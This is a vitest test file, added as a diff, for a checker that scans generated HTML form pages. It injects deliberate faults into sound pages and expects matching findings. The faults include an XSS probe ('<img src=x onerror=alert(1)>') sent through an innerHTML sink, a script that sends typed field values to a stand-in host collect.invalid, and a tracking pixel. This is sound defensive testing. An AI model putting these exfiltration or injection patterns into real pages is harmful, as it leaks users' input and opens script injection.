@@ -1,0 +1,196 @@
+// The catalogue check tried on pages of its own: sound pages of every kind,
+// edition and language give no finding, and pages broken on purpose (typed
+// text written as markup, requests to outside hosts, foreign alerts, outputs
+// no formatting gives, misnamed controls, a throwing handler) give the
+// finding that names the fault.
+
+import { readFileSync } from 'node:fs';
+import { fileURLToPath } from 'node:url';
+import { beforeAll, describe, expect, it } from 'vitest';
+import { renderPages, STYLE_SOURCE } from '../../src/catalogue/build.ts';
+import { loadModule, type DefinitionModule } from '../../src/catalogue/definitions.ts';
+import { icons } from '../../src/catalogue/icons.ts';
+import { generationStamp } from '../../src/runtime/shell.ts';
+import type { CataloguePage } from '../../src/catalogue/pages.ts';
+import { checkPage, report, type CheckName, type PageReport } from './check.ts';
+import { expectationFor } from './expectations.ts';
+import { Limiter } from './pool.ts';
+
+const SHARED: Record<string, string | Uint8Array> = { 'tavolinstyles.css': readFileSync(STYLE_SOURCE, 'utf8'), ...icons() };
+
+async function fixture(name: string): Promise<DefinitionModule> {
+  return loadModule(fileURLToPath(new URL(`./fixtures/${name}.ts`, import.meta.url)));
+}
+
+interface Case {
+  readonly page: CataloguePage;
+  /** None for the empty page. */
+  readonly module?: DefinitionModule;
+  /** The page as built, or changed. */
+  readonly html: string;
+}
+
+async function built(module: DefinitionModule, page: Omit<CataloguePage, 'key' | 'title' | 'kind'>): Promise<Case> {
+  const p: CataloguePage = { ...page, key: module.key, title: '', kind: module.definition.kind };
+  const [b] = await renderPages([{ page: p, module }]);
+  return { page: p, module, html: b!.html };
+}
+
+async function run(c: Case): Promise<PageReport> {
+  return checkPage(expectationFor(c.page, c.module?.definition), { files: { ...SHARED, [c.page.path]: c.html } });
+}
+
+/** A page with a script of its own added at the end of the body. */
+function withScript(c: Case, script: string): Case {
+  return { ...c, html: c.html.replace('</body>', `<script>${script}</script></body>`) };
+}
+
+function edited(c: Case, ...pairs: [string | RegExp, string][]): Case {
+  let html = c.html;
+  for (const [from, to] of pairs) {
+    const next = html.replace(from, to);
+    if (next === html) throw new Error(`the fixture has no ${from}`);
+    html = next;
+  }
+  return { ...c, html };
+}
+
+/** Sound pages of each kind, edition and language. */
+const SOUND = [
+  ['CheckEquation', { edition: 'e19', lang: 'fr', path: 'CheckEquation-fr.htm' }],
+  ['CheckEquation', { edition: 'e22', lang: 'fr', path: 'CheckEquation-fr.html' }],
+  ['CheckEquation', { edition: 'e22', lang: 'en', path: 'CheckEquation-en.html' }],
+  ['CheckEquation', { edition: 'int', lang: 'en', path: 'CheckEquation.html' }],
+  ['CheckScore', { edition: 'e19', lang: 'fr', path: 'CheckScore-fr.htm' }],
+  ['CheckScore', { edition: 'e22', lang: 'fr', path: 'CheckScore-fr.html' }],
+  ['CheckSet', { edition: 'e19', lang: 'fr', path: 'CheckSet-fr.htm' }],
+  ['CheckSet', { edition: 'b21_2', lang: 'fr', path: 'CheckSet-fr.html' }],
+  ['CheckTree', { edition: 'e22', lang: 'fr', path: 'ce/CheckTree-fr.html' }],
+] as const;
+
+/** The catalogue's empty page: its generation-time comment alone. */
+const EMPTY: Case = {
+  page: { key: 'CheckEmpty', kind: 'empty', edition: 'e22', lang: 'fr', path: 'CheckEmpty-fr.html', title: '' },
+  html: `<!-- ${generationStamp('e22', 'CheckEmpty-fr.html')} // -->\n`,
+};
+
+type Base = 'e19' | 'e22' | 'score' | 'empty';
+
+/** Faults put into copies of sound pages, and the finding each must give. */
+const FAULTS: readonly { name: string; base: Base; make: (c: Case) => Case; check: CheckName; detail: RegExp }[] = [
+  {
+    name: 'writes the typed text into the page as markup',
+    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.type==="text")document.getElementById("calc_tables").innerHTML=e.target.value})'),
+    check: 'markup', detail: /^element <img src="x" onerror="alert\(1\)"> added into <div id=calc_tables>/,
+  },
+  {
+    name: 'writes the typed text into a criteria page as markup',
+    // An echo of the characters typed since the field was entered, kept though the page empties the field it refuses.
+    base: 'score', make: (c) => withScript(edited(c, ['</form>', '</form><div id="echo"></div>']),
+      'var typed="";document.addEventListener("focusin",function(){typed=""});' +
+      'document.addEventListener("input",function(e){typed+=e.data||"";document.getElementById("echo").innerHTML=typed})'),
+    check: 'markup', detail: /^element <img src="x" onerror="alert\(1\)"> added into <div id=echo>/,
+  },
+  {
+    name: 'requests an outside address at load',
+    base: 'e22', make: (c) => edited(c, ['</form>', '</form><img src="http://tracker.invalid/p.gif" width="1" height="1">']),
+    check: 'requests', detail: /^requested http:\/\/tracker\.invalid\/p\.gif, outside the catalogue$/,
+  },
+  {
+    name: 'sends what is typed to an outside address',
+    base: 'e22', make: (c) => withScript(c, 'document.addEventListener("change",function(e){new Image().src="http://collect.invalid/?v="+encodeURIComponent(e.target.value)})'),
+    check: 'requests', detail: /^requested http:\/\/collect\.invalid\/\?v=.*, outside the catalogue$/,
+  },
+  {
+    name: 'requests a file of the catalogue that is not its own',
+    base: 'e22', make: (c) => edited(c, ['</form>', '</form><img src="ncbi.gif">']),
+    check: 'requests', detail: /^requested ncbi\.gif, which is none of its files/,
+  },
+  {
+    name: 'shows an alert of its own',
+    base: 'e22', make: (c) => withScript(c, 'document.addEventListener("focusout",function(e){if(e.target.value)alert("Valeur : "+e.target.value)})'),
+    check: 'alert', detail: /^alert "Valeur : .*" is none of the page's messages$/,
+  },
+  {
+    name: 'shows the typed text as a result',
+    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.type==="text")document.getElementById("Index_param").value=e.target.value})'),
+    check: 'output', detail: /^Index_param shows /,
+  },
+  {
+    name: 'misnames a field',
+    base: 'e22', make: (c) => edited(c, ['name="Hours_param"', 'name="Hours"']),
+    check: 'structure', detail: /^missing <input type=text name=Hours_param>$/,
+  },
+  {
+    name: 'numbers a clickable label out of turn',
+    base: 'e22', make: (c) => edited(c, [/id="togel2"/, 'id="togel9"'], ["setRB(&#39;togel2&#39;)", "setRB(&#39;togel9&#39;)"]),
+    check: 'structure', detail: /^missing clickable-label ids togel2$/,
+  },
+  {
+    name: 'gives an id to a group whose clicks make their own assignments',
+    base: 'e22', make: (c) => edited(c, [/(<input type="radio" name="Grp_radio")/, '$1 id="togel3"']),
+    check: 'structure', detail: /^id "togel3" is used 2 times$/,
+  },
+  {
+    name: 'holds something on the empty page',
+    base: 'empty', make: (c) => ({ ...c, html: c.html + '<p>Page vide</p>\n' }),
+    check: 'structure', detail: /^holds 4 elements and the text "Page vide"$/,
+  },
+  {
+    name: 'throws while typing',
+    base: 'e22', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.value.indexOf("x")>=0)throw new Error("cannot read "+e.target.value)})'),
+    check: 'error', detail: /cannot read /,
+  },
+];
+
+const pool = new Limiter<PageReport>(6);
+let cases: Promise<Map<string, Case>> | undefined;
+
+/** The sound pages by name, built once. */
+function soundCases(): Promise<Map<string, Case>> {
+  cases ??= (async () => {
+    const pages = await Promise.all(SOUND.map(async ([name, page]) => [`${name} ${page.edition} ${page.lang}`, await built(await fixture(name), page)] as const));
+    return new Map<string, Case>([...pages, ['CheckEmpty e22 fr', EMPTY]]);
+  })();
+  return cases;
+}
+
+const BASES: Record<Base, string> = { e19: 'CheckEquation e19 fr', e22: 'CheckEquation e22 fr', score: 'CheckScore e22 fr', empty: 'CheckEmpty e22 fr' };
+
+function soundReport(name: string): Promise<PageReport> {
+  return soundCases().then((m) => pool.run(name, () => run(m.get(name)!)));
+}
+
+function faultReport(f: (typeof FAULTS)[number]): Promise<PageReport> {
+  return soundCases().then((m) => pool.run(f.name, () => run(f.make(m.get(BASES[f.base])!))));
+}
+
+beforeAll(async () => {
+  // Every page started at once, run a few at a time; each test reports its own.
+  for (const name of (await soundCases()).keys()) soundReport(name).catch(() => undefined);
+  for (const f of FAULTS) faultReport(f).catch(() => undefined);
+}, 60_000);
+
+describe('the catalogue check', () => {
+  it.each([...SOUND.map(([name, p]) => `${name} ${p.edition} ${p.lang}`), 'CheckEmpty e22 fr'])('finds nothing on the sound page %s', async (name) => {
+    const r = await soundReport(name);
+    expect(report(r.findings), `seed ${r.seed}`).toBe('');
+    // The run reached the results and, where there are fields, the range check.
+    expect(r.actions).toBeGreaterThan(10);
+    expect(r.written).toBeGreaterThan(/^Check(Tree|Empty)/.test(name) ? -1 : 2);
+    if (/^Check(Equation|Score)/.test(name)) expect(r.alerts).toBeGreaterThan(2);
+  }, 120_000);
+
+  it.each(FAULTS.map((f) => [f.name, f] as const))('finds a page that %s', async (_, f) => {
+    const r = await faultReport(f);
+    const hits = r.findings.filter((x) => x.check === f.check && f.detail.test(x.detail));
+    expect(hits, report(r.findings)).not.toEqual([]);
+  }, 120_000);
+
+  it('sees markup written from typed text alongside the alert and the request it sets off', async () => {
+    const r = await faultReport(FAULTS[0]!);
+    expect([...new Set(r.findings.map((f) => f.check))]).toEqual(expect.arrayContaining(['markup', 'alert', 'requests']));
+    const markup = r.findings.find((f) => f.check === 'markup' && f.detail.includes('<img'))!;
+    expect(markup.step).toMatch(/^typed "<img src=x onerror=alert\(1\)>" into \w+_param/);
+  }, 120_000);
+});
